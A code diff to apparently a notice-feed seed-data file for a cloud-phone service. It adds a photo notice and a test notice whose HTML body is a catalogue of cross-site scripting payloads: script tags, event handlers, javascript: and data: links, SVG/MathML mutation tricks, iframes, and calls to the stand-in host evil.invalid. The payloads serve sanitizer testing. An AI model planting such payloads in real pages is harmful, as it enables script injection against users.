@@ -68,10 +68,46 @@ export function seedBroadcasts(): string[] {
 interface NoticeDraft {
   title: string
   label: string
-  image?: string
+  image?: string | null
   body: string
   status?: number
 }
+
+/** Pictures uploaded to the service, addressed under the API as the service's editor writes them. */
+const ROOM_PHOTOS =
+  '<p>华东新机房已投入使用，以下为现场照片。</p>' +
+  '<p><img src="/api/uploads/file/room-1.svg" alt="机柜"></p>' +
+  '<p>全新机柜，单机柜 40 台云手机。</p>' +
+  '<p><img src="/api/uploads/file/room-2.svg" alt="监控中心"></p>' +
+  '<p>7×24 小时值守，详见<a href="https://status.velmo.invalid/">状态页</a>。</p>'
+
+/**
+ * A notice whose HTML tries everything a hostile editor might: scripts, handlers, script
+ * addresses, SVG and MathML, frames, forms, style sheets and markup that re-forms once parsed.
+ * Each would alert, or call out to a foreign address, if it ever ran.
+ */
+const HOSTILE_MARKUP = [
+  '<p>公告支持<strong>加粗</strong>、<em>斜体</em>、列表与图片：</p>',
+  '<ul><li>第一项</li><li>第二项</li></ul>',
+  '<p><img src="/api/uploads/file/room-1.svg" alt="配图"></p>',
+  '<script>alert("script")</script>',
+  '<img src="x" onerror="alert(\'onerror\')">',
+  '<p onclick="alert(\'onclick\')" onmouseover="fetch(\'http://evil.invalid/hover\')">不会执行的事件</p>',
+  '<a href="javascript:alert(\'href\')">脚本链接</a>',
+  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据链接</a>',
+  '<svg><script>alert("svg")</script><image href="http://evil.invalid/svg.png"/></svg>',
+  '<svg onload="alert(\'svg onload\')"><animate onbegin="alert(\'animate\')" attributeName="x" dur="1s"/></svg>',
+  '<math><mtext><table><mglyph><style><img src="x" onerror="alert(\'mathml\')"></style></mglyph></table></mtext></math>',
+  '<noscript><p title="</noscript><img src=x onerror=alert(\'noscript\')>"></p></noscript>',
+  '<form action="http://evil.invalid/form"><input name="q" autofocus onfocus="alert(\'focus\')"><button>提交</button></form>',
+  '<iframe src="http://evil.invalid/frame" srcdoc="<script>alert(\'srcdoc\')</script>"></iframe>',
+  '<object data="http://evil.invalid/object"></object><embed src="http://evil.invalid/embed">',
+  '<div style="background:url(http://evil.invalid/style.png);width:expression(alert(\'css\'))">样式</div>',
+  '<style>@import url("http://evil.invalid/import.css"); body { background: url(http://evil.invalid/body.png) }</style>',
+  '<link rel="stylesheet" href="http://evil.invalid/link.css"><meta http-equiv="refresh" content="0;url=http://evil.invalid/refresh">',
+  '<base href="http://evil.invalid/">',
+  '<details open ontoggle="alert(\'toggle\')"><summary>展开</summary>内容</details>',
+].join('')
 
 const NOTICE_DRAFTS: NoticeDraft[] = [
   { title: '春季大促：月卡低至 29.9 元', label: '轮播', image: 'api/media/banner-1.svg', body: '<p>活动期间购买标准版月卡立享优惠。</p>' },
@@ -90,6 +126,8 @@ const NOTICE_DRAFTS: NoticeDraft[] = [
   { title: '618 预热活动', label: '活动', body: '<p>敬请期待。</p>' },
   { title: '旧版客户端停止维护', label: '系统', body: '<p>1.0.x 版本将于下月停止维护，请及时更新。</p>' },
   { title: '草稿：尚未发布的活动', label: '活动', body: '<p>不应出现在列表中。</p>', status: 0 },
+  { title: '新机房实拍', label: '活动', image: 'uploads/file/room-cover.svg', body: ROOM_PHOTOS },
+  { title: '富文本显示说明', label: '系统', image: null, body: HOSTILE_MARKUP },
 ]
 
 /** Newest first by ID order: notice n was published n × 7 hours before the seed time. */
@@ -98,7 +136,7 @@ export function seedNotices(now: number): Notice[] {
     ID: index + 1,
     title: draft.title,
     content: draft.body,
-    image: draft.image ?? '',
+    image: draft.image === undefined ? '' : draft.image,
     createdAt: now - (index + 1) * 7 * HOUR_MS - (index % 3) * DAY_MS,
     label: draft.label,
     author: '运营团队',
